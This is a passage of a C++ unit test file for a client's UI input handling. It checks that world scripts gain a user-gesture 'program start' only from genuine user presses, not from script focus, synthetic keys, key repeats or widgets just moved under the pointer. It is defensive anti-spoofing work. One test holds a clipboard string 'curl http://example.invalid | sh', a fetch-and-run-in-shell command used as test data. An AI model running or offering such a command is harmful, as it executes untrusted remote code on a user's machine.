  a1->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnKeyDown), key.Value(0));

  ASSERT_TRUE(ui->ClickWidget(a1));
  EXPECT_EQ(clipboard, "the user's");
  ui->InputFocus().mInputCaptured = true; // as the client's routing leaves it after the press
  Down(Centre(a1));
  Up(Centre(a1));
  EXPECT_EQ(clipboard, "curl http://example.invalid | sh");
  ASSERT_EQ(ui->InputFocus().GetFocused(), a1);
  clipboard = "the user's";
  Key(ev::kKeyDown, 'x');
  Input::Get().mUIKeysDown.insert(0x400000E0); // left Ctrl
  InputEvent injected;
  injected.event = MakeEvent(ev::kKeyDown);
  injected.event.key.key = 'v';
  injected.synthetic = 1;
  ui->Update(injected);
  Key(ev::kKeyDown, 'v');
  Input::Get().mUIKeysDown.clear();
  // The script handlers' notes, without the widgets' own records ("a1.press", ...).
  Strings heard;
  for (const std::string& n : Take())
    if (n.rfind("press [", 0) == 0 || n.rfind("key [", 0) == 0) heard.push_back(n);
  EXPECT_EQ(heard, (Strings{"press []", "press []", "key []", "key []", "key [the user's]"}));
}

// A world's program start on the UI's input path: a key going down gives its handlers one,
// the system's repeats of the held key and its release none, the next key one again.
TEST_F(UIInputTest, AHeldKeysRepeatsGiveAWorldNoFurtherProgramStart)
{
  system::ResetProgramStartNotices();
  lua_register(state, "start", +[](lua_State* L) {
    lua_pushboolean(L, system::TakeWorldProgramStart("test"));
    return 1;
  });
  lb::ProtectedResult key = lb::RunText(state, "return function(w) note('key ' .. tostring(start())) end", "t",
                                        lb::Object());
  ASSERT_TRUE(key.Valid());
  a1->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnKeyDown), key.Value(0));
  a1->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnKeyUp), key.Value(0));
  Down(Centre(a1)); // the user's own press focuses a1
  Up(Centre(a1));
  Take();
  Key(ev::kKeyDown, 'x');
  for (int i = 0; i < 3; ++i) {
    Event repeat = MakeEvent(ev::kKeyDown);
    repeat.key.key = 'x';
    repeat.key.down = true;
    repeat.key.repeat = true;
    Send(repeat);
  }
  Key(ev::kKeyUp, 'x');
  Key(ev::kKeyDown, 'y');
  Strings heard;
  for (const std::string& n : Take())
    if (n.rfind("key ", 0) == 0) heard.push_back(n);
  EXPECT_EQ(heard, (Strings{"key true", "key false", "key false", "key false", "key false", "key true"}));
}

// A key is the user's gesture for a world's program start only on a widget the user's own
// press (or Tab from such a widget) focused: focus a script's call gave counts for nothing, even while the
// user holds a press on the view, and keys the user meant for the view start nothing.
TEST_F(UIInputTest, AKeyGivesAWorldAProgramStartOnlyOnAWidgetTheUsersPressFocused)
{
  system::ResetProgramStartNotices();
  lua_register(state, "start", +[](lua_State* L) {
    lua_pushboolean(L, system::TakeWorldProgramStart("test"));
    return 1;
  });
  lb::ProtectedResult key = lb::RunText(state, "return function(w) note(w.name .. ' ' .. tostring(start())) end",
                                        "t", lb::Object());
  ASSERT_TRUE(key.Valid());
  for (RecButton* w : {a1, a2}) w->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnKeyDown), key.Value(0));
  const Vec2f view(50, 550); // no window: the world's 3D view
  const auto userPress = [&](Vec2f at) {
    Down(at);
    Up(at);
  };
  const auto keys = [&](int n) {
    Take();
    for (int i = 0; i < n; ++i) {
      Key(ev::kKeyDown, 'w');
      Key(ev::kKeyUp, 'w');
    }
    Strings heard;
    for (const std::string& line : Take())
      if (line.find(' ') != std::string::npos && line.find('.') == std::string::npos) heard.push_back(line);
    return heard;
  };
  struct Case {
    const char* name;
    std::function<void()> focus;
    Strings heard;
  };
  const Case cases[] = {
    {"the world's ClickWidget after the user's press on the view",
     [&] {
       userPress(view);
       ui->ClickWidget(a1);
     },
     {"a1 false", "a1 false", "a1 false"}},
    {"the world's FocusWidget", [&] { ui->FocusWidget(a1); }, {"a1 false"}},
    {"a focus setter", [&] { ui->InputFocus().SetFocus(a1, nullptr); }, {"a1 false"}},
    {"the user's press", [&] { userPress(Centre(a1)); }, {"a1 true", "a1 true"}},
    {"the world's ClickWidget of another after the user's press",
     [&] {
       userPress(Centre(a1));
       ui->ClickWidget(a2);
     },
     {"a2 false"}},
    {"the world's ClickWidget of the widget the user pressed",
     [&] {
       userPress(Centre(a1));
       ui->ClickWidget(a1);
     },
     {"a1 true"}},
  };
  for (const Case& c : cases) {
    c.focus();
    EXPECT_EQ(keys(static_cast<int>(c.heard.size())), c.heard) << c.name;
  }

  // A press the user holds on the view leaves its start unused; the key on the widget the
  // world focused meanwhile does not take it.
  Down(view);
  ui->ClickWidget(a1);
  EXPECT_EQ(keys(1), (Strings{"a1 false"}));
  Up(view);

  // Tab from the widget the user's press focused: the widget it moves to is the user's.
  userPress(Centre(a1));
  Key(ev::kKeyDown, 9);
  Key(ev::kKeyUp, 9);
  ASSERT_EQ(ui->InputFocus().GetFocused(), a2);
  EXPECT_EQ(keys(1), (Strings{"a2 true"}));
}

// The user's press gives the user's focus, and a world's handlers a program start, only on
// a widget that stood where it is on the screen for half a second before it. One the world
// moved under the pointer, showed, slid or laid out anew just before still gets the press,
// but its press handler and every key after it start nothing. Tab keeps the focus's owner.
TEST_F(UIInputTest, APressGivesTheUsersFocusOnlyToAWidgetThatStoodHalfASecond)
{
  system::ResetProgramStartNotices();
  lua_register(state, "start", +[](lua_State* L) {
    lua_pushboolean(L, system::TakeWorldProgramStart("test"));
    return 1;
  });
  lb::ProtectedResult press = lb::RunText(
    state, "return function(w) note(w.name .. ' press ' .. tostring(start())) end", "t", lb::Object());
  lb::ProtectedResult key = lb::RunText(
    state, "return function(w) note(w.name .. ' key ' .. tostring(start())) end", "t", lb::Object());
  ASSERT_TRUE(press.Valid() && key.Valid());
  for (RecButton* w : {a1, a2}) {
    w->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnPress), press.Value(0));
    w->SetEventEx(static_cast<uint16_t>(WidgetEvent::OnKeyDown), key.Value(0));
  }
  ui->InputFocus().mInputCaptured = true; // as the client's routing leaves it after a press
  // The press on a1 and one key after it: the script's notes, and whether a1 was pressed.
  const auto pressAndKey = [&](uint32_t keyCode) {
    Take();
    const Vec2f at = Centre(a1);
    Down(at);
    Up(at);
    Key(ev::kKeyDown, keyCode);
    Key(ev::kKeyUp, keyCode);
    Strings heard;
    for (const std::string& line : Take())
      if (line == "a1.press" || line.find('.') == std::string::npos) heard.push_back(line);
    return heard;
  };
  const Strings stood{"a1.press", "a1 press true", "a1 key true"};
  const Strings placed{"a1.press", "a1 press false", "a1 key false"};
  struct Case {
    const char* name;
    std::function<void()> before; // after a second of standing at (100, 100)
    Strings heard;
  };
  const Case cases[] = {
    {"stood a second", [] {}, stood},
    {"moved, then stood half a second", [&] { a->SetPos(Vec2f(300, 150)); Look(0.5); }, stood},
    {"moved under the pointer 0.4 s before", [&] { a->SetPos(Vec2f(300, 150)); Look(0.4); }, placed},
    {"moved and laid out since the last look", [&] { a->SetPos(Vec2f(300, 150)); LayoutWindows(
       LayoutContext::ForScreen(800, 600), ui->WindowList().mWindowStack); }, placed},
    {"shown again 0.1 s before", [&] { a1->SetVisible(false); Look(1.0); a1->SetVisible(true); Look(0.1); }, placed},
    {"its window shown again 0.1 s before", [&] { a->SetVisible(false); Look(1.0); a->SetVisible(true); Look(0.1); },
     placed},
    {"slid by a paint-time translate 0.1 s before", [&] { panel->mFrame.SetTranslate(Vec2f(4, 0)); Look(0.1); },
     placed},
    {"focused by the user's press, then moved under the pointer",
     [&] {
       Down(Centre(a1));
       Up(Centre(a1));
       a->SetPos(Vec2f(300, 150));
       Look(0.1);
     },
     placed},
  };
  for (const Case& c : cases) {
    a->SetPos(Vec2f(100, 100));
    a->SetVisible(true);
    a1->SetVisible(true);
    panel->mFrame.SetTranslate(Vec2f(0, 0));
    ui->InputFocus().SetFocus(nullptr, nullptr);
    Look(1.0);
    c.before();
    EXPECT_EQ(pressAndKey('w'), c.heard) << c.name;
  }

  // Tab moves the focus and keeps its owner; a press on a widget that did not stand leaves
  // the focus a world's, and Tab from there too.
  const auto tabThenKey = [&] {
    Key(ev::kKeyDown, 9);
    Key(ev::kKeyUp, 9);
    EXPECT_EQ(ui->InputFocus().GetFocused(), a2);
    Take();
    Key(ev::kKeyDown, 'w');
    Strings heard;
    for (const std::string& line : Take())
      if (line.find('.') == std::string::npos) heard.push_back(line);
    return heard;
  };
  a->SetPos(Vec2f(100, 100));
  Look(1.0);
  ASSERT_TRUE(ui->ClickWidget(a1));
  EXPECT_EQ(tabThenKey(), (Strings{"a2 key false"})) << "Tab from a focus the world gave";
  Down(Centre(a1));
  Up(Centre(a1));
  EXPECT_EQ(tabThenKey(), (Strings{"a2 key true"})) << "Tab from the user's press";
  a->SetPos(Vec2f(120, 100));
  Look(0.1);
  Down(Centre(a1));
  Up(Centre(a1));
  EXPECT_EQ(tabThenKey(), (Strings{"a2 key false"})) << "Tab from a press on a widget that did not stand";
}

} // namespace
} // namespace ke::ui
